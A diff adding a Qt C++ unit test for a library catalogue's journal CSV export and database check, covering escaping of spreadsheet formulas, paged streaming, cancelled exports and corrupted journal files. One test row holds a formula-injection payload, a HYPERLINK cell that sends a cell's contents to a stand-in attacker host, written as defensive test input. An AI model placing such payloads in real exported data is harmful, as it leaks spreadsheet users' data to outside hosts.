@@ -1,0 +1,291 @@
+// The journal as CSV (the history window's Ctrl+S, zentor-admin journal
+// list --csv) and the journal's own check (zentor-admin check), without a
+// window or a library database: cells a spreadsheet would run as formulas
+// come out as text; the export streams a page at a time, stops when told and
+// then leaves the chosen file as it was; the check refuses a journal a
+// correction could not use, in the journal's own words.
+
+#include "catalogue/journal.h"
+#include "catalogue/journalexport.h"
+#include "common/zentorerror.h"
+
+#include <QBuffer>
+#include <QCoreApplication>
+#include <QDir>
+#include <QFile>
+#include <QFileInfo>
+#include <QTemporaryDir>
+#include <QTest>
+
+#include <atomic>
+#include <unistd.h>
+
+namespace {
+
+JournalEntry entry(const QString &dataSource, const QString &title, const QDateTime &at)
+{
+    JournalEntry e;
+    e.at = at;
+    e.osUser = QStringLiteral("librarian");
+    e.dataSource = dataSource;
+    e.bookCode = QStringLiteral("201");
+    e.barcode = QStringLiteral("D00000001");
+    e.title = title;
+    e.newDate = QDate(2030, 7, 15);
+    e.choices = {true, false, false, false};
+    e.catalogueStep = StepState::Applied;
+    return e;
+}
+
+QByteArray readAll(const QString &path)
+{
+    QFile f(path);
+    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(unreadable)");
+}
+
+} // namespace
+
+class TestJournalExport : public QObject
+{
+    Q_OBJECT
+
+    QTemporaryDir m_dir;
+
+    // A journal of seven entries a minute apart: five of "Lib", two of "Other".
+    QString sevenEntries(const QString &name)
+    {
+        const QString path = m_dir.filePath(name);
+        QFile::remove(path);
+        Journal journal(path);
+        const QDateTime start(QDate(2026, 3, 1), QTime(9, 0));
+        for (int i = 0; i < 7; ++i) {
+            JournalEntry e = entry(i % 3 == 2 ? QStringLiteral("Other") : QStringLiteral("Lib"),
+                                   QStringLiteral("题名%1").arg(i), start.addSecs(60 * i));
+            journal.add(e);
+        }
+        return path;
+    }
+
+private slots:
+    void initTestCase() { QVERIFY(m_dir.isValid()); }
+
+    void formulaCellsShowAsText_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("cell");
+        QTest::newRow("link") << QStringLiteral("=HYPERLINK(\"http://evil.example/\"&A1,\"详情\")")
+                              << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"详情\"\")\"");
+        QTest::newRow("plus") << QStringLiteral("+1+2") << QByteArray("\"'+1+2\"");
+        QTest::newRow("minus") << QStringLiteral("-2+3") << QByteArray("\"'-2+3\"");
+        QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QByteArray("\"'@SUM(A1)\"");
+        QTest::newRow("tab") << QStringLiteral("\t=1+1") << QByteArray("\"'\t=1+1\"");
+        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << QByteArray("\"'\r=1+1\"");
+        // Signs further in, and ordinary texts, stay as they are.
+        QTest::newRow("sign inside") << QStringLiteral("a=b+c-d@e") << QByteArray("a=b+c-d@e");
+        QTest::newRow("comma and quotes")
+            << QStringLiteral("红楼梦, \"脂评\"本") << QByteArray("\"红楼梦, \"\"脂评\"\"本\"");
+        QTest::newRow("empty") << QString() << QByteArray();
+    }
+
+    void formulaCellsShowAsText()
+    {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, cell);
+        QCOMPARE(JournalExport::csvField(text), cell);
+        // In its place in a line: the title, the seventh cell.
+        const JournalEntry e = entry(QStringLiteral("Lib"), text, QDateTime(QDate(2026, 12, 1), QTime(9, 30, 5)));
+        QVERIFY2(JournalExport::csvLine(e).contains(",D00000001," + cell + ",2030-07-15,"),
+                 JournalExport::csvLine(e).constData());
+    }
+
+    void csvOpensInASpreadsheet()
+    {
+        JournalEntry e = entry(QStringLiteral("Lib"), QStringLiteral("红楼梦, \"脂评\"本"),
+                               QDateTime(QDate(2026, 12, 1), QTime(9, 30, 5)));
+        e.id = 7;
+        e.osUser.clear();
+        e.bookCode.clear();
+        e.barcode = QStringLiteral("A10002260");
+        e.choices = {true, false, true, false};
+        e.copyStep = StepState::Failed;
+        e.copyRowCount = 1;
+        QBuffer out;
+        out.open(QIODevice::WriteOnly);
+        JournalExport::writeCsv(out, {e});
+        const QByteArray bytes = out.data();
+        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
+        const QList<QByteArray> lines = bytes.mid(3).split('\n');
+        QCOMPARE(lines.size(), 3);
+        QVERIFY(lines.at(0).endsWith('\r') && lines.at(1).endsWith('\r') && lines.at(2).isEmpty());
+        QCOMPARE(QString::fromUtf8(lines.at(1)),
+                 QStringLiteral("7,2026-12-01 09:30:05,,Lib,,A10002260,\"红楼梦, \"\"脂评\"\"本\",2030-07-15,"
+                                "编目日期、注册入库日；本复本,1,部分完成：只写了编目日期,\r"));
+    }
+
+    // Page by page, the same bytes as the whole list written at once, with
+    // the progress counted up to the total.
+    void streamsPageByPage_data()
+    {
+        QTest::addColumn<QString>("dataSource");
+        QTest::addColumn<QDateTime>("since");
+        QTest::addColumn<int>("pageSize");
+        QTest::addColumn<int>("lines");
+        QTest::addColumn<QList<qint64>>("progress");
+        QTest::newRow("one source, pages of two") << "Lib" << QDateTime() << 2 << 5 << QList<qint64>{2, 4, 5};
+        QTest::newRow("every source, pages of seven") << "" << QDateTime() << 7 << 7 << QList<qint64>{7, 7};
+        QTest::newRow("since, pages of three")
+            << "" << QDateTime(QDate(2026, 3, 1), QTime(9, 3)) << 3 << 4 << QList<qint64>{3, 4};
+    }
+
+    void streamsPageByPage()
+    {
+        QFETCH(QString, dataSource);
+        QFETCH(QDateTime, since);
+        QFETCH(int, pageSize);
+        QFETCH(int, lines);
+        QFETCH(QList<qint64>, progress);
+        Journal journal(sevenEntries(QStringLiteral("stream.db")));
+        QList<qint64> seen;
+        JournalExport::Options options;
+        options.dataSource = dataSource;
+        options.since = since;
+        options.pageSize = pageSize;
+        options.progress = [&](qint64 written, qint64 total) {
+            seen << written;
+            QCOMPARE(total, since.isValid() ? 0 : journal.count(dataSource));
+        };
+        QBuffer streamed;
+        streamed.open(QIODevice::WriteOnly);
+        QVERIFY(JournalExport::streamCsv(journal, streamed, options));
+        QBuffer whole;
+        whole.open(QIODevice::WriteOnly);
+        JournalExport::writeCsv(whole, journal.list(dataSource, since));
+        QCOMPARE(streamed.data(), whole.data());
+        QCOMPARE(streamed.data().count('\n'), lines + 1);
+        QCOMPARE(seen, progress);
+    }
+
+    // Stopped after its first page, the export leaves what was under the
+    // chosen name as it was (or nothing), and no temporary file beside it.
+    void cancelledExportLeavesTheFileAsItWas_data()
+    {
+        QTest::addColumn<QByteArray>("before"); // empty: no file
+        QTest::newRow("an older export there") << QByteArray("older export\r\n");
+        QTest::newRow("no file there") << QByteArray();
+    }
+
+    void cancelledExportLeavesTheFileAsItWas()
+    {
+        QFETCH(QByteArray, before);
+        Journal journal(sevenEntries(QStringLiteral("cancel.db")));
+        QTemporaryDir folder;
+        const QString path = folder.filePath(QStringLiteral("修改记录.csv"));
+        if (!before.isEmpty()) {
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(before) == before.size());
+        }
+        std::atomic<bool> cancel{false};
+        int pages = 0;
+        JournalExport::Options options;
+        options.pageSize = 2;
+        options.cancel = &cancel;
+        options.progress = [&](qint64, qint64) {
+            ++pages;
+            cancel = true;
+        };
+        QVERIFY(!JournalExport::exportCsvFile(journal, path, options));
+        QCOMPARE(pages, 1);
+        QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden),
+                 before.isEmpty() ? QStringList() : QStringList{QStringLiteral("修改记录.csv")});
+        if (!before.isEmpty())
+            QCOMPARE(readAll(path), before);
+
+        // Not stopped, it replaces the file whole.
+        cancel = false;
+        options.progress = {};
+        QVERIFY(JournalExport::exportCsvFile(journal, path, options));
+        QCOMPARE(readAll(path).count('\n'), 8);
+    }
+
+    // A journal a correction can use passes, a missing one is made; one it
+    // could not use fails with the journal's own error, naming the file.
+    void check_data()
+    {
+        QTest::addColumn<QString>("fault");
+        QTest::addColumn<QString>("words"); // empty: passes
+        QTest::newRow("good") << "good"
+                              << "";
+        QTest::newRow("missing") << "missing"
+                                 << "";
+        QTest::newRow("not a database") << "garbage"
+                                        << "file is not a database";
+        QTest::newRow("damaged page") << "damaged page"
+                                      << "已损坏";
+        QTest::newRow("a folder in its place") << "folder"
+                                               << "无法打开";
+        QTest::newRow("folder not writable") << "read-only folder"
+                                             << "无法";
+    }
+
+    void check()
+    {
+        QFETCH(QString, fault);
+        QFETCH(QString, words);
+        QTemporaryDir folder;
+        const QString path = folder.filePath(QStringLiteral("zentor/journal.db"));
+        QVERIFY(QDir().mkpath(folder.filePath(QStringLiteral("zentor"))));
+        if (fault == QLatin1String("good") || fault == QLatin1String("damaged page")
+            || fault == QLatin1String("read-only folder")) {
+            Journal journal(path);
+            // Enough long titles for several pages of the table.
+            for (int i = 0; i < 40; ++i) {
+                JournalEntry e = entry(QStringLiteral("Lib"), QString(300, QChar(0x4E00 + i)), QDateTime());
+                journal.add(e);
+            }
+        }
+        if (fault == QLatin1String("garbage")) {
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(QByteArray(8192, 'x')) == 8192);
+        } else if (fault == QLatin1String("damaged page")) {
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::ReadWrite) && f.size() > 4 * 4096);
+            QVERIFY(f.seek(3 * 4096) && f.write(QByteArray(4096, '\xFF')) == 4096);
+        } else if (fault == QLatin1String("folder")) {
+            QVERIFY(QDir().mkpath(path));
+        } else if (fault == QLatin1String("read-only folder")) {
+            if (::geteuid() == 0)
+                QSKIP("root writes into any folder");
+            QVERIFY(
+                QFile::setPermissions(folder.filePath(QStringLiteral("zentor")), QFile::ReadOwner | QFile::ExeOwner));
+        }
+        const QByteArray before = QFileInfo(path).isFile() ? readAll(path) : QByteArray();
+        Journal journal(path);
+        QString message;
+        try {
+            journal.check();
+        } catch (const ZentorError &e) {
+            message = e.message();
+        }
+        QFile::setPermissions(folder.filePath(QStringLiteral("zentor")),
+                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+        if (words.isEmpty()) {
+            QVERIFY2(message.isEmpty(), qPrintable(message));
+            QCOMPARE(journal.count(QString()), fault == QLatin1String("good") ? 40 : 0);
+        } else {
+            QVERIFY2(message.contains(path) && message.contains(words), qPrintable(message));
+            journal.close();
+            // The check itself wrote nothing.
+            if (!before.isEmpty())
+                QCOMPARE(readAll(path), before);
+        }
+    }
+};
+
+int main(int argc, char **argv)
+{
+    QCoreApplication app(argc, argv);
+    TestJournalExport test;
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_journalexport.moc"
